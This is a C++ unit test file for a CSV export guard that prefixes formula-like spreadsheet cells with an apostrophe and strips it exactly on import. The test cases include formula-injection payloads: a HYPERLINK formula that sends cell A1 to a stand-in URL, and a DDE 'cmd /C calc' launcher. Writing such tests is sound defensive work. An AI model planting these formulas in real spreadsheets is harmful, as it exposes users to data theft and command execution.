// The guard that keeps a spreadsheet from running what a text cell holds,
// and its undoing on import: every text comes back exactly, whatever it
// begins with, and the guard goes inside a cell's quotes.

#include "base/SpreadsheetCell.h"
#include "base/Csv.h"
#include "tests/support/PrintQString.h"

#include <gtest/gtest.h>

namespace {

TEST(SpreadsheetCell, TextsAFormulaCouldStartWithAreGuardedAndComeBackExactly) {
    const struct {
        const char* text;
        const char* cell; // as written for a spreadsheet
    } cases[] = {
        {"=HYPERLINK(\"http://x\"&A1,\"Open\")", "'=HYPERLINK(\"http://x\"&A1,\"Open\")"},
        {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
        {"-5", "'-5"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\tname", "'\tname"},
        {"\rname", "'\rname"},
        {"\nname", "'\nname"},
        // An apostrophe of its own is guarded too, so that the guard can be
        // told from it.
        {"'", "''"},
        {"''", "'''"},
        {"'abc", "''abc"},
        {"'=1", "''=1"},
        // Nothing a spreadsheet would run: left as it is.
        {"", ""},
        {"Петренко", "Петренко"},
        {"O'Brien", "O'Brien"},
        {"a=b", "a=b"},
        {" =1", " =1"},
        {"К-11", "К-11"},
    };
    for (const auto& c : cases) {
        const QString text = QString::fromUtf8(c.text);
        SCOPED_TRACE(c.text);
        EXPECT_EQ(GuardedCell(text), QString::fromUtf8(c.cell));
        EXPECT_EQ(UnguardedCell(GuardedCell(text)), text);
        EXPECT_EQ(NeedsCellGuard(text), NeedsCellGuard(QByteArrayView(text.toUtf8())));
    }
}

TEST(SpreadsheetCell, AnUnguardedApostropheInAFileIsReadAsItStands) {
    // What a registrar typed, not what an export wrote: an apostrophe before
    // anything the guard stands for is part of the value.
    for (const char* cell : {"'abc", "'", "'Петро", "' =1"})
        EXPECT_EQ(UnguardedCell(QString::fromUtf8(cell)), QString::fromUtf8(cell)) << cell;
    EXPECT_EQ(UnguardedCell("'-5"), "-5");
    EXPECT_EQ(UnguardedCell("''"), "'");
}

TEST(CsvWrite, TextCellsAreGuardedInsideTheirQuotesNumbersAreNot) {
    const TCsvWriteOptions guarded;
    const TCsvWriteOptions semicolons = CsvWriteOptions(TCsvFlavour::cfSpreadsheetSemicolons);
    const TCsvWriteOptions plain = CsvWriteOptions(TCsvFlavour::cfPlain);
    const struct {
        const char* text;
        const TCsvWriteOptions* options;
        const char* written;
    } cases[] = {
        {"=1+2", &guarded, "'=1+2"},
        {"=A1,B1", &guarded, "\"'=A1,B1\""},
        {"=\"x\"", &guarded, "\"'=\"\"x\"\"\""},
        {"-2\r\n", &guarded, "\"'-2\r\n\""},
        {"=A1;B1", &guarded, "'=A1;B1"},
        {"=A1;B1", &semicolons, "\"'=A1;B1\""},
        {"=A1,B1", &semicolons, "'=A1,B1"},
        {"=1+2", &plain, "=1+2"},
        {"'a", &plain, "'a"},
        {"plain", &guarded, "plain"},
    };
    for (const auto& c : cases) {
        QByteArray out;
        AppendCsvText(out, QString::fromUtf8(c.text), *c.options);
        EXPECT_EQ(out, QByteArray(c.written)) << c.text;
        // What the reader gives back, the guard undone, is the text.
        QByteArray file = "h\r\n" + out + "\r\n";
        const TCsvTable table = ReadCsv(file, {TCsvEncoding::Utf8, c.options->separator});
        ASSERT_EQ(table.records.size(), 2) << c.text;
        EXPECT_EQ(UnguardedCell(table.records[1].value(0)), QString::fromUtf8(c.text)) << c.text;
    }
    // A number goes through the plain field writer: "-5" stays a number.
    QByteArray number;
    AppendCsvField(number, QStringLiteral("-5"), guarded.separator);
    EXPECT_EQ(number, "-5");
}

TEST(CsvWrite, TheKindsOfFileAndTheLocalesSpreadsheet) {
    EXPECT_EQ(CsvWriteOptions(TCsvFlavour::cfSpreadsheetSemicolons),
              (TCsvWriteOptions{';', ',', true, true}));
    EXPECT_EQ(CsvWriteOptions(TCsvFlavour::cfSpreadsheetCommas),
              (TCsvWriteOptions{',', '.', true, true}));
    EXPECT_EQ(CsvWriteOptions(TCsvFlavour::cfPlain), (TCsvWriteOptions{',', '.', false, false}));
    EXPECT_EQ(SpreadsheetCsvFlavour(u','), TCsvFlavour::cfSpreadsheetSemicolons);
    EXPECT_EQ(SpreadsheetCsvFlavour(u'.'), TCsvFlavour::cfSpreadsheetCommas);
    QByteArray out;
    BeginCsvFile(out, CsvWriteOptions(TCsvFlavour::cfSpreadsheetCommas));
    EXPECT_EQ(out, "\xEF\xBB\xBF");
    out.clear();
    BeginCsvFile(out, CsvWriteOptions(TCsvFlavour::cfPlain));
    EXPECT_TRUE(out.isEmpty());
}

} // namespace
